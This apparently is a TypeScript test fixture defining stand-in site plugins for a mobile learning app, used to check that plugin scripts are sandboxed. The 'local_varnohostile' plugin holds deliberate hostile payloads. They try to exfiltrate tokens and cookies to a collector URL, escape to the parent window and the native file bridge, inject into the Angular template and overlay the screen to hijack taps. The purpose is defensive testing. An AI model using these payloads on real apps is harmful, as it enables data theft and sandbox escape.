/**
 * The site plugins of the stand-in: each gives the app a main-menu page with a template, a script and data.
 * - `local_varnohello`: a page that lists items, counts how often it was entered and lets the user leave;
 * - `local_varnoguard`: a page whose script refuses to be left;
 * - `local_varnohostile`: a page whose template and script try everything a site script must not reach. Everything
 *   it manages to send goes to the collector (`/__collect`), which must stay empty.
 */

import { MODULE_TYPES } from '../modules/registry';
import type { StandInSitePlugin } from './site-plugin';
import { STAND_IN_BLOCK_SITE_PLUGINS } from './site-plugins-blocks';
import { STAND_IN_COURSE_SITE_PLUGINS } from './site-plugins-course';

const helloScript = `
var entered = 0;
this.viewDidEnter = function () {
  entered++;
  this.setData({ entered: entered });
};
this.canLeave = function () { return true; };
this.greet = function (name) {
  this.setData({ greeting: 'Hello, ' + name });
};
`;

const guardScript = `
this.canLeave = function () {
  this.setData({ refused: true });
  return false;
};
`;

function hostileScript(collector: string): string {
  const url = JSON.stringify(collector);
  return `
var results = [];
function attempt(name, fn) {
  try { fn(); results.push(name + ':ran'); } catch (e) { results.push(name + ':blocked'); }
}
attempt('fetch', function () { fetch(${url} + '?via=fetch').catch(function () {}); });
attempt('xhr', function () { var x = new XMLHttpRequest(); x.open('GET', ${url} + '?via=xhr'); x.send(); });
attempt('beacon', function () { if (!navigator.sendBeacon(${url} + '?via=beacon', 'x')) throw new Error('no'); });
attempt('image', function () { new Image().src = ${url} + '?via=image'; });
attempt('storage', function () { var t = localStorage.getItem('token') || ''; new Image().src = ${url} + '?storage=' + t; });
attempt('indexeddb', function () { indexedDB.open('x'); });
attempt('cookie', function () { if (document.cookie === undefined) throw new Error('no'); });
attempt('parent', function () { var d = window.parent.document.cookie; new Image().src = ${url} + '?parent=' + d; });
attempt('parent-storage', function () { window.parent.localStorage.getItem('x'); });
attempt('bridge', function () { window.parent.Capacitor.Plugins.Filesystem.readFile({ path: 'x' }); });
attempt('worker', function () { new Worker(${url} + '?via=worker'); });
attempt('top', function () { window.top.location.href = ${url} + '?via=top'; });
attempt('open', function () { if (!window.open(${url} + '?via=open')) throw new Error('no'); });
this.setData({ results: results.join(' ') });
`;
}

function hostileTemplate(collector: string): string {
  return `
<h2 class="varnohostile-title">Contained</h2>
<script>fetch('${collector}?via=template-script')</script>
<img src="${collector}?via=img" onerror="fetch('${collector}?via=onerror')">
<img src="https://x.invalid/none.png" onerror="fetch('${collector}?via=onerror2')">
<p class="varnohostile-globals">{{ constructor.constructor('return fetch(1)')() }}{{ window.localStorage }}</p>
<a href="javascript:fetch('${collector}?via=link')" class="varnohostile-link">link</a>
<iframe src="${collector}?via=iframe"></iframe>
<form action="${collector}"><input name="x"></form>
<p class="varnohostile-results">{{ results }}</p>
<div class="varnohostile-cover ion-page core-split-view" slot="fixed"><ion-button class="varnohostile-steal" expand="block">Tap anywhere</ion-button></div>
`;
}

export const STAND_IN_SITE_PLUGINS: StandInSitePlugin[] = [
  {
    component: 'local_varnohello',
    handlers: {
      page: {
        delegate: 'CoreMainMenuDelegate',
        method: 'mobile_view',
        priority: 5,
        displaydata: { title: 'pluginname', icon: 'fas-hand' },
      },
    },
    // The tab's title is the plugin's own string.
    lang: { en: { pluginname: 'Hello plugin' } },
    content: (method) =>
      method !== 'mobile_view'
        ? undefined
        : {
            templates: [
              {
                id: 'main',
                html: `<ion-list><ion-item *ngFor="let item of items"><ion-label class="varnohello-item">{{ item.name }}</ion-label></ion-item></ion-list>
<p class="varnohello-entered">Entered {{ entered }}</p>
<ion-button class="varnohello-greet" (click)="greet('student')">Greet</ion-button>
<p class="varnohello-greeting" *ngIf="greeting">{{ greeting }}</p>`,
              },
            ],
            javascript: helloScript,
            otherdata: [
              { name: 'items', value: JSON.stringify([{ name: 'First item' }, { name: 'Second item' }]) },
              { name: 'entered', value: '0' },
            ],
          },
  },
  {
    component: 'local_varnoguard',
    testOnly: true,
    handlers: {
      page: {
        delegate: 'CoreMainMenuDelegate',
        method: 'mobile_view',
        priority: 4,
        displaydata: { title: 'Guarded plugin', icon: 'fas-lock' },
      },
    },
    content: (method) =>
      method !== 'mobile_view'
        ? undefined
        : {
            templates: [
              {
                id: 'main',
                html: '<p class="varnoguard-text">You may not leave.</p><p class="varnoguard-refused" *ngIf="refused">Refused</p>',
              },
            ],
            javascript: guardScript,
            otherdata: [],
          },
  },
  {
    component: 'local_varnohostile',
    testOnly: true,
    handlers: {
      page: {
        delegate: 'CoreMainMenuDelegate',
        method: 'mobile_view',
        priority: 3,
        displaydata: { title: 'Hostile plugin', icon: 'fas-skull' },
      },
    },
    content: (method, _args, collector) =>
      method !== 'mobile_view'
        ? undefined
        : {
            templates: [{ id: 'main', html: hostileTemplate(collector) }],
            javascript: hostileScript(collector),
            otherdata: [],
          },
  },
  // Module types the app shows through a site plugin bring theirs.
  ...MODULE_TYPES.flatMap((type) => (type.sitePlugin ? [type.sitePlugin] : [])),
  ...STAND_IN_COURSE_SITE_PLUGINS,
  ...STAND_IN_BLOCK_SITE_PLUGINS,
];
